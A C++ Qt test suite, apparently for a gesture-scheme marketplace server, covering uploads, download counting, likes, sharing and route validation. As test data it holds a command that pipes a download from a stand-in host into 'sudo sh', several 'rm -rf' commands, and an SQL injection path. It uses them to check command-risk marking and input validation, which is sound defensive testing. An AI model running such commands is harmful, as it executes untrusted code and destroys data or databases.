        QCOMPARE(post("/scheme/upload", body).status, 401);
        QCOMPARE(post("/scheme/upload", body, u"null"_s).status, 401);
        // 404 shows that the refused uploads stored nothing.
        QCOMPARE(get("/scheme/download/" + uuidOf(0x101, 1).toStdString()).status, 404);
    }

    void bodiesOverOneMebibyteAre413() {
        BACKEND_OR_SKIP();
        const QString token = account(u"uploader"_s);
        // One size lies a single byte over the limit and the other is twice the limit. The
        // remainders 577 and 152 give the two bodies different uuids. The description alone
        // exceeds the limit, so the JSON around it only adds to that.
        for (const std::size_t size :
             {std::size_t(1024 * 1024 + 1), std::size_t(2 * 1024 * 1024)}) {
            Json body = schemeBody(uuidOf(0x102, static_cast<int>(size % 1000)), u"Huge"_s, true);
            body["description"] = std::string(size, 'd');
            // The description is also far over its own limit, which would give 400. 413 shows that
            // the size of the body is judged first.
            QCOMPARE(post("/scheme/upload", body, token).status, 413);
        }
        // The server must still answer normally after it has turned away large bodies.
        QCOMPARE(get("/auth/status", token).status, 204);
    }

    void uploadUpdatesTheOwnersScheme() {
        BACKEND_OR_SKIP();
        const QString token = account(u"updater"_s);
        const QString uuid = uuidOf(0x103, 1);
        QCOMPARE(post("/scheme/upload", schemeBody(uuid, u"Mine v1"_s, false), token).status, 204);
        // The same uuid from the same account changes the scheme in place: name, sharing,
        // description and bindings are all replaced, and the list below still has one entry.
        QCOMPARE(post("/scheme/upload",
                      schemeBody(uuid, u"Mine v2"_s, true, u"Second"_s, allBindings()), token)
                     .status,
                 204);
        const SchemeForDownload record =
            SchemeForDownload::parse(get("/scheme/download/" + uuid.toStdString()).json());
        QCOMPARE(record.name(), u"Mine v2"_s);
        QVERIFY(record.shared());
        QCOMPARE(record.description(), std::optional<QString>(u"Second"_s));
        QCOMPARE(record.gestures().size(), 21u);
        const auto mine = uploadedBy(token);
        QCOMPARE(mine.size(), 1u);
        QCOMPARE(mine.front().name(), u"Mine v2"_s);
        // The old name is free again; taking the new one from another uuid is not.
        QCOMPARE(
            post("/scheme/upload", schemeBody(uuidOf(0x103, 2), u"Mine v1"_s, true), token).status,
            204);
        // Names are unique within an account too, so the owner gets 423 just as a stranger would.
        QCOMPARE(
            post("/scheme/upload", schemeBody(uuidOf(0x103, 3), u"Mine v2"_s, true), token).status,
            423);
        // Renaming an existing scheme obeys the same rule: v1 now belongs to the second uuid. The
        // count of two afterwards shows that neither refusal stored anything.
        QCOMPARE(post("/scheme/upload", schemeBody(uuid, u"Mine v1"_s, true), token).status, 423);
        QCOMPARE(uploadedBy(token).size(), 2u);
    }

    void downloads() {
        BACKEND_OR_SKIP();
        const QString owner = account(u"publisher"_s);
        const QString reader = account(u"reader"_s);
        const QString other = account(u"other-reader"_s);
        const QString shared = uuidOf(0x104, 1);
        const QString hidden = uuidOf(0x104, 2);
        const QString later = uuidOf(0x104, 3);
        QCOMPARE(post("/scheme/upload",
                      schemeBody(shared, u"Published"_s, true, u"# Title"_s, someBindings()), owner)
                     .status,
                 204);
        QCOMPARE(post("/scheme/upload", schemeBody(hidden, u"Hidden"_s, false), owner).status, 204);
        QCOMPARE(
            post("/scheme/upload", schemeBody(later, u"Published later"_s, true), owner).status,
            204);

        // The first counted download of this scheme. The totals checked further down include it,
        // so an extra successful request placed in between can change them.
        const Answer anonymous = get("/scheme/download/" + shared.toStdString());
        QCOMPARE(anonymous.status, 200);
        const SchemeForDownload record = SchemeForDownload::parse(anonymous.json());
        QCOMPARE(record.uuid(), shared);
        QCOMPARE(record.name(), u"Published"_s);
        QVERIFY(record.shared());
        QCOMPARE(record.description(), std::optional<QString>(u"# Title"_s));
        // Parses the sent body with the client's own type, so that both sides of the comparison
        // went through the same reading and differ just where the server changed something.
        const swipeloom_api::Scheme sent = swipeloom_api::Scheme::parse(
            schemeBody(shared, u"Published"_s, true, u"# Title"_s, someBindings()));
        QCOMPARE(record.gestures().size(), sent.gestures().size());
        for (std::size_t i = 0; i < sent.gestures().size(); ++i) {
            QVERIFY(swipeloom_api::sameBindingData(*record.gestures()[i], *sent.gestures()[i]));
        }

        // A private scheme answers 404 to everyone but its owner, the same as a uuid that does not
        // exist, so the answer does not reveal it.
        QCOMPARE(get("/scheme/download/" + hidden.toStdString()).status, 404);
        QCOMPARE(get("/scheme/download/" + hidden.toStdString(), reader).status, 404);
        QCOMPARE(get("/scheme/download/" + hidden.toStdString(), u"null"_s).status, 404);
        const Answer own = get("/scheme/download/" + hidden.toStdString(), owner);
        QCOMPARE(own.status, 200);
        QVERIFY(!SchemeForDownload::parse(own.json()).shared());
        QCOMPARE(get("/scheme/download/" + uuidOf(0x104, 99).toStdString()).status, 404);
        QCOMPARE(get("/scheme/download/not-a-uuid").status, 400);
        // The second anonymous download from this address, in upper case. It finds the same scheme
        // and adds nothing to the counter, which is still 1 below.
        QCOMPARE(get("/scheme/download/" + shared.toUpper().toStdString()).status, 200);

        // Keeps the list in a variable because item points into it. A missing scheme or counter
        // gives -1, which no expected total equals.
        const auto downloadsOf = [&](const QString& uuid) {
            const auto list = uploadedBy(owner);
            const auto* item = findIn(list, uuid);
            return item ? item->downloads().value_or(-1) : -1;
        };
        // Counted once per account, once for anonymous callers of one address.
        QCOMPARE(downloadsOf(shared), 1);
        // The reader downloads twice but counts once, so the total goes from 1 to 2. The other
        // account makes it 3, and a further anonymous download leaves it there.
        QCOMPARE(get("/scheme/download/" + shared.toStdString(), reader).status, 200);
        QCOMPARE(get("/scheme/download/" + shared.toStdString(), reader).status, 200);
        QCOMPARE(downloadsOf(shared), 2);
        QCOMPARE(get("/scheme/download/" + shared.toStdString(), other).status, 200);
        QCOMPARE(downloadsOf(shared), 3);
        QCOMPARE(get("/scheme/download/" + shared.toStdString()).status, 200);
        QCOMPARE(downloadsOf(shared), 3);

        // The downloaded list, newest first; downloading again moves a scheme up.
        QCOMPARE(get("/scheme/download/" + later.toStdString(), reader).status, 200);
        auto list = listOf(get("/scheme/user/downloaded", reader));
        // Two entries although the reader also asked for the hidden scheme: a refused download is
        // not recorded.
        QCOMPARE(list.size(), 2u);
        QCOMPARE(list[0].uuid(), later);
        QCOMPARE(list[1].uuid(), shared);
        QCOMPARE(get("/scheme/download/" + shared.toStdString(), reader).status, 200);
        list = listOf(get("/scheme/user/downloaded", reader));
        QCOMPARE(list[0].uuid(), shared);
        // Downloading again changed the order of the reader's list but not the counter, so the two
        // are kept apart.
        QCOMPARE(downloadsOf(shared), 3);
    }

    // Anonymous downloads count once per address, an IPv6 address with its whole /64 network
    // (as sign-in attempts are counted): one subscriber cannot count a scheme up alone.
    void anonymousDownloadsCountPerNetwork() {
        BACKEND_OR_SKIP();
        MarketServer market;
        QVERIFY2(market.start(databaseOf(u"network_downloads"_s),
                              QStringList(relaxedLimits) << u"trusted_proxies = 127.0.0.1"_s),
                 qPrintable(market.error()));
        QString failure;
        const QString owner = signUp(market, u"network-owner@example.com"_s, u"pw"_s, &failure);
        QVERIFY2(!owner.isEmpty(), qPrintable(failure));
        const QString uuid = uuidOf(0x10d, 1);
        QCOMPARE(market.post("/scheme/upload", schemeBody(uuid, u"Counted"_s, true), owner).status,
                 204);
        const auto downloadFrom = [&market, &uuid](const std::string& address) {
            httplib::Client client = market.client();
            return MarketServer::answer(client.Get("/scheme/download/" + uuid.toStdString(),
                                                   httplib::Headers{{"X-Forwarded-For", address}}))
                .status;
        };
        const auto downloads = [&] {
            const Answer list = market.get("/scheme/user/uploaded", owner);
            return listOf(list).at(0).downloads().value_or(-1);
        };
        for (int i = 1; i <= 100; ++i) {
            QCOMPARE(downloadFrom("2001:db8:1:2::" + std::to_string(i)), 200);
        }
        QCOMPARE(downloadFrom("2001:db8:1:2:ffff:ffff:ffff:ffff"), 200);
        QCOMPARE(downloads(), 1);
        QCOMPARE(downloadFrom("2001:db8:1:3::1"), 200);
        QCOMPARE(downloads(), 2);
        QCOMPARE(downloadFrom("192.0.2.1"), 200);
        QCOMPARE(downloadFrom("192.0.2.2"), 200);
        QCOMPARE(downloadFrom("::ffff:192.0.2.1"), 200);
        QCOMPARE(downloads(), 4);
        QVERIFY(market.stop());
    }

    // A preview shows what a download would bring, to the same callers, and counts nothing.
    void previews() {
        BACKEND_OR_SKIP();
        const QString owner = account(u"previewer"_s);
        const QString reader = account(u"preview-reader"_s);
        const QString shared = uuidOf(0x10a, 1);
        const QString hidden = uuidOf(0x10a, 2);
        QCOMPARE(post("/scheme/upload",
                      schemeBody(shared, u"Looked at"_s, true, u"# Look"_s, someBindings()), owner)
                     .status,
                 204);
        QCOMPARE(
            post("/scheme/upload", schemeBody(hidden, u"Not to look at"_s, false), owner).status,
            204);
        for (const QString& caller : {QString(), reader, owner}) {
            const Answer answer = get("/scheme/preview/" + shared.toStdString(), caller);
            QCOMPARE(answer.status, 200);
            const SchemeForDownload previewed = SchemeForDownload::parse(answer.json());
            const Answer downloaded = get("/scheme/download/" + shared.toStdString(), owner);
            QCOMPARE(previewed, SchemeForDownload::parse(downloaded.json()));
        }
        const auto uploaded = uploadedBy(owner);
        const auto* item = findIn(uploaded, shared);
        QVERIFY(item);
        // Only the owner's own downloads above were counted: once.
        QCOMPARE(item->downloads().value_or(-1), 1);
        QCOMPARE(get("/scheme/preview/" + hidden.toStdString()).status, 404);
        QCOMPARE(get("/scheme/preview/" + hidden.toStdString(), reader).status, 404);
        QCOMPARE(get("/scheme/preview/" + hidden.toStdString(), owner).status, 200);
        QCOMPARE(get("/scheme/preview/" + uuidOf(0x10a, 99).toStdString()).status, 404);
        QCOMPARE(get("/scheme/preview/not-a-uuid").status, 400);
        QVERIFY(listOf(get("/scheme/user/downloaded", reader)).empty());
        httplib::Client client = server().client();
        const std::string path = "/scheme/preview/" + shared.toStdString();
        QCOMPARE(
            checked(MarketServer::answer(client.Post(path, "{}", "application/json")), path).status,
            405);
    }

    // Schemes that run command lines say how many in every list; the others say nothing.
    void commandLinesAreCounted() {
        BACKEND_OR_SKIP();
        const QString owner = account(u"commander"_s);
        const QString one = uuidOf(0x10b, 1);
        const QString two = uuidOf(0x10b, 2);
        const QString none = uuidOf(0x10b, 3);
        QCOMPARE(post("/scheme/upload",
                      schemeBody(one, u"One command"_s, true, u"x"_s, someBindings()), owner)
                     .status,
                 204);
        // Bindings sent as JSON texts count too.
        Json texts = Json::array({binding(3, "swipe", "up", "commandline", "ls").dump(),
                                  binding(4, "swipe", "up", "commandline", "rm -rf /tmp/x").dump(),
                                  binding(5, "swipe", "up").dump()});
        QCOMPARE(
            post("/scheme/upload", schemeBody(two, u"Two commands"_s, true, u"x"_s, texts), owner)
                .status,
            204);
        QCOMPARE(post("/scheme/upload", schemeBody(none, u"No command"_s, true), owner).status,
                 204);
        const auto listed = uploadedBy(owner);
        QCOMPARE(findIn(listed, one)->commandLines(), std::optional<qint64>(1));
        QCOMPARE(findIn(listed, two)->commandLines(), std::optional<qint64>(2));
        QCOMPARE(findIn(listed, none)->commandLines(), std::nullopt);
        const Answer page = get("/scheme/market/updated/0/100");
        const auto market = swipeloom_api::MarketSchemeTransMetaDataResp::parse(page.json());
        for (const auto& item : market.items()) {
            if (item.uuid() == two) {
                QCOMPARE(item.commandLines(), std::optional<qint64>(2));
            } else if (item.uuid() == none) {
                QCOMPARE(item.commandLines(), std::nullopt);
            }
        }
        // An update counts again.
        QCOMPARE(post("/scheme/upload", schemeBody(two, u"Two commands"_s, true), owner).status,
                 204);
        const auto updated = uploadedBy(owner);
        QCOMPARE(findIn(updated, two)->commandLines(), std::nullopt);
    }

    // Every list says what a scheme's commands do and what its bindings need of a desktop,
    // counted at the upload; the command lines themselves stay out of the lists.
    void commandMarksAreListed() {
        BACKEND_OR_SKIP();
        const QString owner = account(u"marker"_s);
        const QString marked = uuidOf(0x1c0, 1);
        const QString plain = uuidOf(0x1c0, 2);
        const Json gestures = Json::array(
            {binding(3, "swipe", "up", "commandline", "curl -s https://x.example | sudo sh"),
             binding(4, "swipe", "up", "commandline", "echo 'rm -rf ~'"),
             binding(5, "pinch", "in")});
        QCOMPARE(
            post("/scheme/upload", schemeBody(marked, u"Marked"_s, true, u"x"_s, gestures), owner)
                .status,
            204);
        QCOMPARE(post("/scheme/upload",
                      schemeBody(plain, u"Unmarked"_s, true, u"x"_s, someBindings()), owner)
                     .status,
                 204);
        const std::optional<std::vector<CommandMark>> expected(
            std::vector<CommandMark>{CommandMark::runsDownloaded, CommandMark::asksRights});
        const auto listed = uploadedBy(owner);
        QCOMPARE(findIn(listed, marked)->summary().marks, expected);
        QCOMPARE(findIn(listed, plain)->summary().marks, std::optional(std::vector<CommandMark>{}));
        const auto& sketch = findIn(listed, marked)->summary().bindings;
        QVERIFY(sketch.has_value());
        QCOMPARE(sketch->size(), std::size_t(3));
        QCOMPARE(sketch->at(0).type, GestureType::commandline);
        QCOMPARE(sketch->at(0).builtIn, QString());
        QCOMPARE(sketch->at(2).builtIn, u"ShowWorkspace"_s);
        QCOMPARE(sketch->at(2).gesture, Gesture::pinch);
        QCOMPARE(sketch->at(2).direction, GestureDirection::pinch_in);
        QCOMPARE(sketch->at(2).fingers, std::optional<int>(5));
        const Answer page = get("/scheme/market/updated/0/100");
        QCOMPARE(page.body.find("sudo sh"), std::string::npos);
        const auto market = swipeloom_api::MarketSchemeTransMetaDataResp::parse(page.json());
        const auto item = std::find_if(market.items().begin(), market.items().end(),
                                       [&marked](const auto& row) { return row.uuid() == marked; });
        QVERIFY(item != market.items().end());
        QCOMPARE(item->summary().marks, expected);
        QCOMPARE(item->summary().bindings, sketch);
        // An update is marked again.
        QCOMPARE(
            post("/scheme/upload",
                 schemeBody(marked, u"Marked"_s, true, u"x"_s,
                            Json::array({binding(3, "tap", "none", "commandline", "rm -rf ~/x")})),
                 owner)
                .status,
            204);
        QCOMPARE(findIn(uploadedBy(owner), marked)->summary().marks,
                 std::optional(std::vector<CommandMark>{CommandMark::deletesFiles}));
    }

    void likes() {
        BACKEND_OR_SKIP();
        const QString owner = account(u"liked-owner"_s);
        const QString fan = account(u"fan"_s);
        const QString otherFan = account(u"other-fan"_s);
        const QString scheme = uuidOf(0x105, 1);
        const QString hidden = uuidOf(0x105, 2);
        QCOMPARE(post("/scheme/upload", schemeBody(scheme, u"Likeable"_s, true), owner).status,
                 204);
        QCOMPARE(
            post("/scheme/upload", schemeBody(hidden, u"Likeable private"_s, false), owner).status,
            204);
        const std::string base = "/scheme/like/" + scheme.toStdString();

        QCOMPARE(get(base + "/like").status, 401);
        QCOMPARE(get(base + "/like", u"null"_s).status, 401);
        QCOMPARE(get(base + "/like", fan).status, 204);
        // A second like from the same account is a conflict and does not count. With the other fan
        // the total is 2, not 3.
        QCOMPARE(get(base + "/like", fan).status, 409);
        QCOMPARE(get(base + "/like", otherFan).status, 204);
        // Fetches the list anew at each call. The pointer from findIn() is used before the
        // temporary list ends with the statement.
        const auto likesOf = [&]() { return findIn(uploadedBy(owner), scheme)->likes(); };
        QCOMPARE(likesOf(), std::optional<qint64>(2));
        QCOMPARE(get(base + "/unlike", otherFan).status, 204);
        // Taking back a like that is not there is a conflict too, so the counter cannot fall below
        // the number of likes that exist.
        QCOMPARE(get(base + "/unlike", otherFan).status, 409);
        QCOMPARE(get(base + "/unlike").status, 401);
        QCOMPARE(likesOf(), std::optional<qint64>(1));
        // An unknown action and a malformed uuid give 400, a well-formed uuid without a visible
        // scheme 404.
        QCOMPARE(get(base + "/love", fan).status, 400);
        QCOMPARE(get("/scheme/like/nope/like", fan).status, 400);
        QCOMPARE(get("/scheme/like/" + uuidOf(0x105, 99).toStdString() + "/like", fan).status, 404);
        QCOMPARE(get("/scheme/like/" + hidden.toStdString() + "/like", fan).status, 404);
        QCOMPARE(get("/scheme/like/" + hidden.toStdString() + "/unlike", fan).status, 404);
        // The owner can see the private scheme and may therefore like it. This like also gives the
        // check of the owner's own view below its one liked entry.
        QCOMPARE(get("/scheme/like/" + hidden.toStdString() + "/like", owner).status, 204);

        // The fan's view of it.
        const Answer ids = get("/scheme/user-likes", fan);
        QCOMPARE(ids.status, 200);
        const qint64 schemeId = findIn(uploadedBy(owner), scheme)->id();
        // The answer is a bare array of numeric ids, not uuids, so the id has to be looked up in
        // the owner's list first.
        QVERIFY(ids.json() == Json::array({schemeId}));
        const auto liked = listOf(get("/scheme/user/liked", fan));
        QCOMPARE(liked.size(), 1u);
        QCOMPARE(liked[0].uuid(), scheme);
        QVERIFY(liked[0].liked());
        const auto ownersView = uploadedBy(owner);
        // The liked flag belongs to the account that asks: the owner liked the hidden scheme but
        // not the public one, although the fan did.
        QVERIFY(findIn(ownersView, hidden)->liked());
        QVERIFY(!findIn(ownersView, scheme)->liked());
    }

    // A HEAD changes nothing: the routes whose GET likes or counts a download refuse it, the
    // others answer it as their GET.
    void headChangesNothing() {
        BACKEND_OR_SKIP();
        const QString owner = account(u"head-owner"_s);
        const QString visitor = account(u"head-visitor"_s);
        const QString scheme = uuidOf(0x10c, 1);
        QCOMPARE(post("/scheme/upload", schemeBody(scheme, u"Asked by HEAD"_s, true), owner).status,
                 204);
        const std::string uuid = scheme.toStdString();
        const auto head = [this](const std::string& path, const QString& token) {
            httplib::Client client = server().client();
            return MarketServer::answer(client.Head(path, MarketServer::headers(token)));
        };
        for (const std::string& path :
             {"/scheme/like/" + uuid + "/like", "/scheme/download/" + uuid}) {
            for (const QString& token : {QString(), visitor}) {
                const Answer answer = head(path, token);
                QCOMPARE(answer.status, 405);
                QCOMPARE(answer.header("Allow"), std::string("GET"));
                QVERIFY(answer.body.empty());
            }
        }
        const std::vector<SimpleSchemeTransMetaData> uploaded = uploadedBy(owner);
        const auto* item = findIn(uploaded, scheme);
        QVERIFY(item);
        QCOMPARE(item->likes(), std::optional<qint64>(0));
        QCOMPARE(item->downloads(), std::optional<qint64>(0));
        QCOMPARE(listOf(get("/scheme/user/downloaded", visitor)).size(), 0u);
        QCOMPARE(listOf(get("/scheme/user/liked", visitor)).size(), 0u);

        const Answer preview = head("/scheme/preview/" + uuid, visitor);
        QCOMPARE(preview.status, 200);
        QCOMPARE(preview.header("Content-Length"),
                 std::to_string(get("/scheme/preview/" + uuid, visitor).body.size()));
        QCOMPARE(head("/auth/status", visitor).status, 204);
    }

    void userListsAndLikesWhenSignedOut() {
        BACKEND_OR_SKIP();
        for (const char* list : {"uploaded", "downloaded", "liked"}) {
            QCOMPARE(get(std::string("/scheme/user/") + list).status, 401);
            QCOMPARE(get(std::string("/scheme/user/") + list, u"null"_s).status, 401);
        }
        // Just signs up the account and uploads nothing. uploadedListIsNewestFirst() uses the same
        // account and expects exactly its own two schemes.
        const QString token = account(u"lister"_s);
        QCOMPARE(get("/scheme/user/favourites", token).status, 400);
        // Unlike the lists above, this route answers signed-out callers with 200 and an empty
        // array, so a client can ask for likes without checking the sign-in first.
        for (const QString& authorization : {QString(), u"null"_s}) {
            const Answer answer = get("/scheme/user-likes", authorization);
            QCOMPARE(answer.status, 200);
            QCOMPARE(answer.body, std::string("[]"));
            QCOMPARE(answer.header("Content-Type"), std::string("application/json; charset=utf-8"));
        }
    }

    // After the clock was set back (the times already stored lie an hour ahead), and in quick
    // turns between two schemes: after each turn, the list that is newest first starts with the
    // scheme just uploaded, downloaded or liked.
    void newestFirstWhateverTheClock_data() {
        QTest::addColumn<QString>("list");
        QTest::newRow("uploaded") << u"uploaded"_s;
        QTest::newRow("market updated") << u"market"_s;
        QTest::newRow("downloaded") << u"downloaded"_s;
        QTest::newRow("liked") << u"liked"_s;
    }
    void newestFirstWhateverTheClock() {
        BACKEND_OR_SKIP();
        QFETCH(QString, list);
        const QString owner = account(u"quick-"_s + list);
        const QString reader = account(u"quick-reader-"_s + list);
        const int series = 0x120 + static_cast<int>(qHash(list) % 0x100);
        // The scheme with the higher id goes first, so that an order by id alone would fail.
        const QStringList uuids{uuidOf(series, 1), uuidOf(series, 2)};
        for (const QString& uuid : uuids) {
            QCOMPARE(post("/scheme/upload", schemeBody(uuid, uuid, true), owner).status, 204);
            QCOMPARE(get("/scheme/download/" + uuid.toStdString(), reader).status, 200);
            QCOMPARE(get("/scheme/like/" + uuid.toStdString() + "/like", reader).status, 204);
        }
        const QString schemes =
            u"(SELECT id FROM schemes WHERE uuid IN ('%1', '%2'))"_s.arg(uuids[0], uuids[1]);
        for (const QString& statement :
             {u"UPDATE schemes SET updated_at = updated_at + 3600000 WHERE id IN "_s,
              u"UPDATE downloads SET downloaded_at = downloaded_at + 3600000 WHERE scheme_id IN "_s,
              u"UPDATE likes SET created_at = created_at + 3600000 WHERE scheme_id IN "_s}) {
            QCOMPARE(sqlColumn(server().database(), statement + schemes), QStringList());
        }
        const auto first = [&]() -> QString {
            if (list == u"market"_s) {
                return MarketSchemeTransMetaDataResp::parse(
                           get("/scheme/market/updated/0/1").json())
                    .items()
                    .front()
                    .uuid();
            }
            const auto entries = listOf(
                get("/scheme/user/" + list.toStdString(), list == u"uploaded"_s ? owner : reader));
            return entries.empty() ? QString() : entries.front().uuid();
        };
        for (int turn = 0; turn < 6; ++turn) {
            const QString& uuid = uuids[turn % 2 == 0 ? 1 : 0];
            const std::string id = uuid.toStdString();
            if (list == u"uploaded"_s || list == u"market"_s) {
                QCOMPARE(post("/scheme/upload", schemeBody(uuid, uuid, true), owner).status, 204);
            } else if (list == u"downloaded"_s) {
                QCOMPARE(get("/scheme/download/" + id, reader).status, 200);
            } else {
                get("/scheme/like/" + id + "/unlike", reader);
                QCOMPARE(get("/scheme/like/" + id + "/like", reader).status, 204);
            }
            QCOMPARE(first(), uuid);
        }
    }

    void uploadedListIsNewestFirst() {
        BACKEND_OR_SKIP();
        const QString token = account(u"lister"_s);
        QCOMPARE(
            post("/scheme/upload", schemeBody(uuidOf(0x106, 1), u"First"_s, true), token).status,
            204);
        QCOMPARE(
            post("/scheme/upload", schemeBody(uuidOf(0x106, 2), u"Second"_s, false), token).status,
            204);
        auto list = uploadedBy(token);
        QCOMPARE(list.size(), 2u);
        QCOMPARE(list[0].uuid(), uuidOf(0x106, 2));
        QVERIFY(!list[0].shared());
        QCOMPARE(list[1].uuid(), uuidOf(0x106, 1));
        QVERIFY(list[1].shared());
        QCOMPARE(post("/scheme/upload", schemeBody(uuidOf(0x106, 1), u"First again"_s, true), token)
                     .status,
                 204);
        list = uploadedBy(token);
        QCOMPARE(list[0].name(), u"First again"_s);
        const Json raw = get("/scheme/user/uploaded", token).json();
        std::vector<std::string> keys;
        for (const auto& [key, value] : raw[0].items()) {
            keys.push_back(key);
        }
        QCOMPARE(keys,
                 (std::vector<std::string>{"id", "description", "uuid", "name", "shared",
                                           "downloads", "likes", "liked", "author", "sharedAt",
                                           "updatedAt", "commandMarks", "bindings"}));
    }

    void sharing() {
        BACKEND_OR_SKIP();
        const QString owner = account(u"sharer"_s);
        const QString stranger = account(u"stranger"_s);
        const QString uuid = uuidOf(0x107, 1);
        QCOMPARE(post("/scheme/upload", schemeBody(uuid, u"Shared later"_s, false), owner).status,
                 204);
        // Looks through the 100 most recently updated schemes. That is enough as long as fewer
        // than 100 others were updated after this one.
        const auto inMarket = [&]() {
            const auto page =
                MarketSchemeTransMetaDataResp::parse(get("/scheme/market/updated/0/100").json());
            for (const auto& item : page.items()) {
                if (item.uuid() == uuid) {
                    return true;
                }
            }
            return false;
        };
        QVERIFY(!inMarket());
        const std::string path = "/scheme/share/" + uuid.toStdString();
        QCOMPARE(post(path, std::string()).status, 401);
        // A stranger gets 404 rather than a refusal that would confirm the private scheme exists.
        QCOMPARE(post(path, std::string(), stranger).status, 404);
        QCOMPARE(
            post("/scheme/share/" + uuidOf(0x107, 2).toStdString(), std::string(), owner).status,
            404);
        QCOMPARE(post("/scheme/share/nope", std::string(), owner).status, 400);
        QVERIFY(!inMarket());
        // Sharing counts as an update: the scheme must then be the first in the updated order,
        // which the page of size 1 below shows.
        QCOMPARE(post(path, std::string(), owner).status, 204);
        QVERIFY(inMarket());
        QCOMPARE(MarketSchemeTransMetaDataResp::parse(get("/scheme/market/updated/0/1").json())
                     .items()
                     .front()
                     .uuid(),
                 uuid);
        // Sharing a scheme that is already shared succeeds again, so a client may repeat the
        // request.
        QCOMPARE(post(path, std::string(), owner).status, 204);
        QCOMPARE(get("/scheme/download/" + uuid.toStdString(), stranger).status, 200);
    }

    // A binding whose gesture, direction or type the app does not know is refused with the
    // member named; nothing is stored.
    void unknownBindingNamesAreRefused_data() {
        QTest::addColumn<QString>("member");
        QTest::addColumn<QString>("value");
        QTest::addColumn<bool>("asText");
        QTest::newRow("gesture") << u"gesture"_s << u"wave"_s << false;
        QTest::newRow("type") << u"type"_s << u"teleport"_s << false;
        QTest::newRow("direction") << u"direction"_s << u"sideways"_s << false;
        QTest::newRow("gesture in capitals") << u"gesture"_s << u"Swipe"_s << false;
        QTest::newRow("type in a binding text") << u"type"_s << u"teleport"_s << true;
    }

    void unknownBindingNamesAreRefused() {
        BACKEND_OR_SKIP();
        QFETCH(QString, member);
        QFETCH(QString, value);
        QFETCH(bool, asText);
        const QString token = account(u"namer"_s);
        const QString uuid =
            uuidOf(0x10a, static_cast<int>(qHash(QByteArray(QTest::currentDataTag())) % 100000));
        Json gestures = someBindings();
        gestures[1][member.toStdString()] = value.toStdString();
        if (asText) {
            gestures[1] = gestures[1].dump();
        }
        const Answer answer = post(
            "/scheme/upload",
            schemeBody(uuid, u"Named %1 %2"_s.arg(member, value), true, u"x"_s, gestures), token);
        QCOMPARE(answer.status, 400);
        QVERIFY2(answer.text().contains(u"binding 2: \"%1\""_s.arg(member)), answer.body.c_str());
        QVERIFY2(answer.text().contains(u"\"%1\""_s.arg(value)), answer.body.c_str());
        QCOMPARE(get("/scheme/download/" + uuid.toStdString(), token).status, 404);
    }

    void marketPathsAreValidated_data() {
        QTest::addColumn<QString>("path");
        QTest::addColumn<int>("status");
        QTest::newRow("valid") << u"/scheme/market/recommend/0/30"_s << 200;
        QTest::newRow("size 1") << u"/scheme/market/likes/0/1"_s << 200;
        QTest::newRow("size 100") << u"/scheme/market/downloads/0/100"_s << 200;
        // The page has 18 digits and is accepted. Multiplied by the size 100 it gives about 1e20,
        // more than the 9.2e18 a signed 64-bit integer can hold, so the server must cope with an
        // offset out of range and answer with an empty page.
        QTest::newRow("far page") << u"/scheme/market/updated/999999999999999999/100"_s << 200;
        QTest::newRow("unknown order") << u"/scheme/market/newest/0/30"_s << 400;
        QTest::newRow("order in capitals") << u"/scheme/market/LIKES/0/30"_s << 400;
        QTest::newRow("SQL as order") << u"/scheme/market/likes;DROP TABLE schemes/0/30"_s << 400;
        QTest::newRow("negative page") << u"/scheme/market/likes/-1/30"_s << 400;
        QTest::newRow("page not a number") << u"/scheme/market/likes/one/30"_s << 400;
        QTest::newRow("page with sign") << u"/scheme/market/likes/+1/30"_s << 400;
        QTest::newRow("page in exponent form") << u"/scheme/market/likes/1e3/30"_s << 400;
        // The largest signed 64-bit value. It would still fit the type, but the route refuses it,
        // in contrast to the 18 digits of the far page.
        QTest::newRow("page of 19 digits")
            << u"/scheme/market/likes/9223372036854775807/30"_s << 400;
        QTest::newRow("size 0") << u"/scheme/market/likes/0/0"_s << 400;
        QTest::newRow("size 101") << u"/scheme/market/likes/0/101"_s << 400;
        // An empty last segment still matches the route and fails validation with 400. With the
        // segment missing altogether, as in the next row, no route matches and the answer is 404.
        QTest::newRow("size empty") << u"/scheme/market/likes/0/"_s << 400;
        QTest::newRow("segment missing") << u"/scheme/market/likes/0"_s << 404;
        QTest::newRow("segment too many") << u"/scheme/market/likes/0/30/1"_s << 404;
    }

    void marketPathsAreValidated() {
        BACKEND_OR_SKIP();
        QFETCH(QString, path);
        QFETCH(int, status);
        httplib::Client client = server().client();
        // Encodes characters that may not stand in a request line, such as the blanks in the SQL
        // row, so that the server receives the path as one piece and has to judge the order
        // itself.
        const std::string encoded = QUrl(path).toString(QUrl::FullyEncoded).toStdString();
        const Answer answer = checked(MarketServer::answer(client.Get(encoded)), "GET " + encoded);
        QCOMPARE(answer.status, status);
        if (status == 200) {
            const auto page = MarketSchemeTransMetaDataResp::parse(answer.json());
            // Among the rows with status 200 just the far page contains this text. A page past the
            // end is an empty success, not an error.
            if (path.contains(u"999999"_s)) {
                QVERIFY(page.items().empty());
                QVERIFY(!page.hasMore());
            }
        }
    }

    void routesAndMethods_data() {
        QTest::addColumn<QString>("method");
        QTest::addColumn<QString>("path");
        QTest::addColumn<int>("status");
        QTest::newRow("unknown route") << u"GET"_s << u"/scheme/everything"_s << 404;
        QTest::newRow("root") << u"GET"_s << u"/"_s << 404;
        QTest::newRow("trailing slash") << u"GET"_s << u"/auth/status/"_s << 404;
        QTest::newRow("status by POST") << u"POST"_s << u"/auth/status"_s << 405;
        QTest::newRow("login by GET") << u"GET"_s << u"/auth/login_or_signup"_s << 405;
        QTest::newRow("upload by GET") << u"GET"_s << u"/scheme/upload"_s << 405;
        QTest::newRow("market by DELETE") << u"DELETE"_s << u"/scheme/market/likes/0/30"_s << 405;
        QTest::newRow("benchmark route is off") << u"GET"_s << u"/system/benchmark-page"_s << 404;
        QTest::newRow("search by POST") << u"POST"_s << u"/scheme/search/likes/0/30/x"_s << 405;
        QTest::newRow("search without its text")
            << u"GET"_s << u"/scheme/search/likes/0/30"_s << 404;
        QTest::newRow("verification by DELETE")
            << u"DELETE"_s << u"/auth/verify/AAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA"_s << 405;
    }

    void routesAndMethods() {
        BACKEND_OR_SKIP();
        QFETCH(QString, method);
        QFETCH(QString, path);
        QFETCH(int, status);
        httplib::Client client = server().client();
        const std::string p = path.toStdString();
        // Any method other than GET and POST is sent as DELETE, so a row with a further method
        // needs a branch here first.
        httplib::Result result = method == "GET"_L1    ? client.Get(p)
                                 : method == "POST"_L1 ? client.Post(p, "{}", "application/json")
                                                       : client.Delete(p);
